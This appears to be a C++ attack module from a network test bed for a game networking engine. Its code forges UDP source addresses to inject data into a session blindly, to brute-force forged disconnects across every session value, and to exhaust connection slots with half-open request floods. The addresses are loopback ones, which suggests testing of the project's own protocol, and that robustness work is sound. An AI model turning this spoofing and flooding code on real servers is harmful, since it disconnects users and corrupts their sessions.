// The attacks that forge their sources: nothing they send can be answered to them.
#include "Attacks.h"
#include "ChaosProxy.h"
#include "Engine/net/NetTime.h"
#include "support/ForgedUdp.h"
#include "support/NetDatagram.h"

#include <chrono>
#include <cstdio>
#include <random>
#include <thread>

namespace netbed {

namespace {

using nettest::Datagram;

constexpr uint8_t kBlindSession[2] = {0xB1, 0x1D};
constexpr uint32_t kBlindData = 0xB11D;
constexpr uint32_t kForgedDisconnectData = 0xD15C;
constexpr int kSlots = 8;

tkx::NetAddress Address(const char* host, uint16_t port)
{
    tkx::NetAddress address;
    address.SetHost(host);
    address.port = port;
    return address;
}

tkx::NetMessage Acknowledgement(uint8_t channel, uint32_t sentTime, uint32_t reliable)
{
    tkx::NetMessage message = nettest::Message(tkx::NET_MSG_ACKNOWLEDGE, channel, 0, 0);
    message.acknowledge = {sentTime, reliable};
    return message;
}

tkx::NetMessage Disconnect(uint32_t data)
{
    tkx::NetMessage message = nettest::Message(tkx::NET_MSG_DISCONNECT, tkx::kNetConnectionChannel, 0, 0);
    message.disconnect.data = data;
    return message;
}

std::vector<uint8_t> Request(const uint8_t* session)
{
    return Datagram(tkx::kNetPeerIdNone, tkx::NetTimeGet(), session).Add(nettest::ConnectRequest(2)).Bytes();
}

void Sleep(int milliseconds)
{
    std::this_thread::sleep_for(std::chrono::milliseconds(milliseconds));
}

}  // namespace

void PaceTo(uint64_t sent, uint32_t rate, uint64_t start)
{
    while (sent * 1000 > (SteadyMilliseconds() - start) * rate)
        Sleep(1);
}

uint64_t EpochMilliseconds()
{
    using namespace std::chrono;
    return static_cast<uint64_t>(duration_cast<milliseconds>(system_clock::now().time_since_epoch()).count());
}

int RunBlindAttack(const AttackOptions& options)
{
    test::ForgedUdp forged;
    if (!forged.Open())
        return kAttackNoRawSockets;
    // Nothing listens here: the server's answers go nowhere.
    const tkx::NetAddress from = Address("127.0.0.9", 40009);
    uint64_t datagrams = 0;
    auto send = [&](const std::vector<uint8_t>& bytes) { datagrams += forged.Send(from, options.server, bytes); };
    const uint32_t requested = tkx::NetTimeGet();
    send(Request(kBlindSession));
    Sleep(200);
    // The server's clock is this machine's: a time after the request and before now is one the
    // answer could have carried.
    const uint32_t sentTime = requested + 100;
    for (uint16_t slot = 0; slot < kSlots; ++slot)
        send(Datagram(slot, sentTime, kBlindSession).Add(Acknowledgement(tkx::kNetConnectionChannel, sentTime, 1)).Bytes());
    Sleep(100);
    for (uint16_t slot = 0; slot < kSlots; ++slot) {
        Datagram payloads(slot, sentTime, kBlindSession);
        for (uint32_t number = 1; number <= 5; ++number)
            payloads.Add(nettest::Reliable(0, number), "blind payload " + std::to_string(number));
        send(payloads.Bytes());
    }
    Sleep(100);
    for (uint16_t slot = 0; slot < kSlots; ++slot)
        send(Datagram(slot, sentTime, kBlindSession).Add(Disconnect(kBlindData)).Bytes());
    std::printf("{\"attack\":\"blind\",\"datagrams\":%llu,\"disconnectData\":%u}\n",
                static_cast<unsigned long long>(datagrams), kBlindData);
    return kAttackRan;
}

int RunDisconnectAttack(const AttackOptions& options)
{
    test::ForgedUdp forged;
    if (!forged.Open())
        return kAttackNoRawSockets;
    uint64_t toServer = 0;
    uint64_t toClient = 0;
    const uint64_t start = SteadyMilliseconds();
    for (uint32_t value = 0; value < 65536; ++value) {
        const uint8_t session[2] = {static_cast<uint8_t>(value >> 8), static_cast<uint8_t>(value)};
        for (uint16_t slot = 0; slot < kSlots; ++slot)
            toServer += forged.Send(options.victim, options.server,
                                    Datagram(slot, 0, session).Add(Disconnect(kForgedDisconnectData)).Bytes());
        // A client has one slot.
        toClient += forged.Send(options.server, options.victim,
                                Datagram(0, 0, session).Add(Disconnect(kForgedDisconnectData)).Bytes());
        PaceTo(toServer + toClient, options.rate, start);
    }
    std::printf("{\"attack\":\"disconnect\",\"toServer\":%llu,\"toClient\":%llu,\"ms\":%llu,\"disconnectData\":%u}\n",
                static_cast<unsigned long long>(toServer), static_cast<unsigned long long>(toClient),
                static_cast<unsigned long long>(SteadyMilliseconds() - start), kForgedDisconnectData);
    return kAttackRan;
}

int RunHalfOpenAttack(const AttackOptions& options)
{
    test::ForgedUdp forged;
    if (!forged.Open())
        return kAttackNoRawSockets;
    uint64_t locking = 0;
    uint64_t bytes = 0;
    // Two from the victim's own address, eight from others: every slot, and the victim's
    // address twice.
    for (int i = 0; i < 10; ++i) {
        const uint8_t session[2] = {0x0A, static_cast<uint8_t>(i)};
        const std::string host = i < 2 ? "127.0.0.1" : "127.0.0." + std::to_string(10 + i);
        const std::vector<uint8_t> request = Request(session);
        if (forged.Send(Address(host.c_str(), static_cast<uint16_t>(1001 + i)), options.server, request)) {
            ++locking;
            bytes += request.size();
        }
    }
    std::printf("{\"attack\":\"halfopen\",\"phase\":\"lock\",\"requests\":%llu,\"bytes\":%llu}\n",
                static_cast<unsigned long long>(locking), static_cast<unsigned long long>(bytes));
    std::fflush(stdout);
    // The victim tries its luck against these alone first.
    Sleep(3000);
    std::mt19937 random(options.victimSeed);
    uint64_t flood = 0;
    const uint64_t start = SteadyMilliseconds();
    const uint64_t end = start + static_cast<uint64_t>(options.seconds * 1000);
    while (SteadyMilliseconds() < end) {
        tkx::NetAddress from;
        from.host = 0x7F | (random() & 0xFFFFFF00u);  // 127.x.y.z in network byte order
        from.port = static_cast<uint16_t>(1024 + random() % 60000);
        const uint8_t session[2] = {static_cast<uint8_t>(random()), static_cast<uint8_t>(random())};
        flood += forged.Send(from, options.server, Request(session));
        PaceTo(flood, options.rate, start);
    }
    std::printf("{\"attack\":\"halfopen\",\"phase\":\"flood\",\"requests\":%llu,\"ms\":%llu}\n",
                static_cast<unsigned long long>(flood), static_cast<unsigned long long>(SteadyMilliseconds() - start));
    return kAttackRan;
}

}  // namespace netbed
